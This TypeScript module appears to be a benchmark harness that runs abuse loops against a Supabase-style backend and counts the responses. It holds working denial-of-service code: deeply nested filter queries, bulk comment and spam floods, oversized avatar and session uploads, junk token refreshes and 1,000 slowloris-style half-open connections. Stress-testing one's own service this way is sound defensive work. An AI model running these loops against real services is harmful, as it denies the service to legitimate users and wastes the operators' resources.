// One account, or no account, doing everything that was found to take the service from others,
// each in its own loop as fast as the server lets it: the benchmark runs these beside the real
// users' load and counts what each loop got back.
import { Agent, request } from 'node:http';
import { connect } from 'node:net';

export interface Target {
  url: string;
  key: string;
  /** The attacker's own loopback address. */
  address: string;
  token: string;
  userId: string;
  /** A member whose page the flood aims at. */
  memberId: string;
  /** Runs only the attacks whose names contain one of these (all when empty). */
  only: string[];
}

export type Tally = Record<string, Record<string, number>>;

const nested = (depth: number) => `${'['.repeat(depth)}${']'.repeat(depth)}`;
const jpeg = (size: number) => {
  const b = Buffer.alloc(size);
  b.set([0xff, 0xd8, 0xff, 0xe0]);
  b.set([0xff, 0xd9], size - 2);
  return b;
};

export function runAttacks(t: Target): { stop(): Promise<Tally> } {
  const agent = new Agent({ keepAlive: true, localAddress: t.address, maxSockets: 16 });
  const { hostname, port } = new URL(t.url);
  const tally: Tally = {};
  const count = (attack: string, outcome: string) => {
    const a = tally[attack] ?? {};
    a[outcome] = (a[outcome] ?? 0) + 1;
    tally[attack] = a;
  };
  let stopped = false;
  const auth = { apikey: t.key, Authorization: `Bearer ${t.token}` };

  const send = (method: string, path: string, headers: Record<string, string>, body?: Buffer) =>
    new Promise<number>((resolve) => {
      const req = request({ agent, host: hostname, port, method, path, headers }, (res) => {
        res.resume();
        res.on('end', () => resolve(res.statusCode ?? 0));
      });
      req.on('error', () => resolve(0));
      req.end(body);
    });
  const json = (value: unknown) => Buffer.from(JSON.stringify(value));

  const loops: Record<string, () => Promise<number>> = {
    'deep filter (no account)': () =>
      send('GET', `/rest/v1/settings?data=eq.${nested(6000)}`, { apikey: t.key }),
    'comment flood of 1,650 rows': () =>
      send(
        'POST',
        '/rest/v1/comments',
        { ...auth, 'Content-Type': 'application/json' },
        json(
          Array.from({ length: 1650 }, (_, i) => ({
            to_user: t.memberId,
            author: t.userId,
            body: `flood ${i} ${'x'.repeat(400)}`,
          })),
        ),
      ),
    'single comments': () =>
      send(
        'POST',
        '/rest/v1/comments',
        { ...auth, 'Content-Type': 'application/json' },
        json({ to_user: t.memberId, author: t.userId, body: `spam ${Date.now()}` }),
      ),
    'cheers at any text': () =>
      send(
        'POST',
        '/rest/v1/cheers',
        { ...auth, 'Content-Type': 'application/json' },
        json({ from_user: t.userId, to_user: `any text ${Date.now()}` }),
      ),
    'own profile in a loop': () =>
      send(
        'POST',
        '/rest/v1/profiles',
        { ...auth, 'Content-Type': 'application/json', Prefer: 'resolution=merge-duplicates' },
        json({ id: t.userId, name: `loop ${Date.now()}`, community: true }),
      ),
    '2 MB avatars': () =>
      send(
        'POST',
        `/storage/v1/object/avatars/${t.userId}/avatar-${Date.now()}${Math.random()}.jpg`,
        { ...auth, 'Content-Type': 'image/jpeg' },
        jpeg(2 * 1024 * 1024 - 16),
      ),
    '1 MB sessions rows': () =>
      send(
        'POST',
        '/rest/v1/sessions',
        { ...auth, 'Content-Type': 'application/json', Prefer: 'resolution=merge-duplicates' },
        json({ user_id: t.userId, id: `big ${Date.now()}`, data: { pad: 'x'.repeat(1_000_000) } }),
      ),
    'garbage refreshes': () =>
      send(
        'POST',
        '/auth/v1/token?grant_type=refresh_token',
        { apikey: t.key, 'Content-Type': 'application/json' },
        json({ refresh_token: `junk ${Date.now()}` }),
      ),
  };

  const chosen = (name: string) => !t.only.length || t.only.some((part) => name.includes(part));
  const running = Object.entries(loops)
    .filter(([name]) => chosen(name))
    .map(async ([name, once]) => {
      while (!stopped) count(name, String(await once()));
    });

  // Sockets that send half a request head and then wait, reopened as the server drops them.
  const slow = new Set<ReturnType<typeof connect>>();
  const slowClient = () => {
    if (stopped) return;
    const s = connect({ host: hostname, port: Number(port), localAddress: t.address }, () =>
      s.write('GET /rest/v1/minis HTTP/1.1\r\nHost: x\r\n'),
    );
    let answer = '';
    s.on('data', (d) => {
      answer += d;
    });
    slow.add(s);
    s.on('error', () => undefined);
    s.on('close', () => {
      slow.delete(s);
      count('1,000 slow clients', answer.split(' ')[1] ?? 'closed');
      setTimeout(slowClient, 10);
    });
  };
  if (chosen('1,000 slow clients')) for (let i = 0; i < 1000; i++) slowClient();

  return {
    async stop() {
      stopped = true;
      await Promise.all(running);
      for (const s of slow) s.destroy();
      agent.destroy();
      return tally;
    },
  };
}
